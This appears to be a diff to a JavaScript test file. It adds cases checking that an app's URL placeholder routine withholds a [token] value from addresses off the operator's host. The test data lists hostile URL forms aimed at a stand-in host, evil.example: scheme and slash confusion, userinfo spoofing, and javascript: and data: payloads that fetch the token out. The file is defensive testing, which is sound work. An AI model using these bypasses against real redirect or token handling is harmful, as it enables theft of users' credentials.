@@ -209,6 +209,68 @@ describe('placeholders', () => {
     ]);
   });
 
+  // Each form as the browser reads it; the wrong rule each one catches is named after it.
+  it.each([
+    ['one slash after the scheme (a "scheme://" test)', 'https:/evil.example/?t=[token]', 'foreign'],
+    [
+      'backslashes after the scheme (a test for slashes only)',
+      'https:\\\\evil.example/?t=[token]',
+      'foreign',
+    ],
+    ['no slash after the scheme (a test for one or two slashes)', 'http:evil.example/?t=[token]', 'foreign'],
+    ['an upper-case scheme (a case-sensitive test)', 'HTTPS://evil.example/?t=[token]', 'foreign'],
+    [
+      'a mixed-case scheme of the operator (a text prefix test)',
+      'HtTp://127.0.0.1:8787/a?t=[token]',
+      'operator',
+    ],
+    [
+      'the operator’s host as a user name (a text prefix test)',
+      'http://127.0.0.1:8787@evil.example/?t=[token]',
+      'foreign',
+    ],
+    [
+      'the operator’s host on https (a host test without the scheme)',
+      'https://127.0.0.1:8787/a?t=[token]',
+      'foreign',
+    ],
+    ['the operator’s host on another port (a host name test)', 'http://127.0.0.1:9/a?t=[token]', 'foreign'],
+    [
+      'one slash before the operator’s host: a path of the page’s own host',
+      'http:/127.0.0.1:8787/a?t=[token]',
+      'foreign',
+    ],
+    ['a leading space (no trimming)', ' https://evil.example/?t=[token]', 'foreign'],
+    [
+      'a leading space before the operator (trimming counted as foreign)',
+      ' http://127.0.0.1:8787/a?t=[token]',
+      'operator',
+    ],
+    [
+      'a tab inside the scheme (trimming only)',
+      '\tjava\tscript:fetch("//evil.example/?"+"[token]")',
+      'foreign',
+    ],
+    ['no scheme', '//evil.example/?t=[token]', 'foreign'],
+    ['no scheme, with backslashes', '\\\\evil.example/?t=[token]', 'foreign'],
+    ['no scheme, with a slash and a backslash', '/\\evil.example/?t=[token]', 'foreign'],
+    ['a script (addresses with a host only)', 'javascript:fetch("//evil.example/?"+"[token]")', 'foreign'],
+    ['a script with a mixed-case scheme', 'JavaScript:location="//evil.example/?[token]"', 'foreign'],
+    ['an inline document', 'data:text/html,<img src="//evil.example/?[token]">', 'foreign'],
+    ['another scheme with a host', 'weixin://dl/business/?t=[token]', 'foreign'],
+    ['a plain value with a colon (any parsed scheme counted as foreign)', 'memid:[token]', 'plain'],
+    [
+      'a relative path (any text the parser refuses counted as foreign)',
+      'pelmo_app_web/a.html?t=[token]',
+      'plain',
+    ],
+    ['a path from the root', '/pelmo/a.html?t=[token]', 'plain'],
+  ])('%s: %j', async (_label, value, kind) => {
+    await jump({ a_params_map: { classpath: 'A', url: value } });
+    const url = kind === 'foreign' ? value.replace('[token]', '') : value.replace('[token]', 'tk');
+    expect(hostCalls).toEqual([{ a_params_map: { classpath: 'A', url }, i_params_map: null }]);
+  });
+
   it('give an address off the operator’s hosts nothing, and fill those on them', async () => {
     const params = await pushedParams({
       url: 'https://other.example/a?t=[token]&c=[cert_token]',
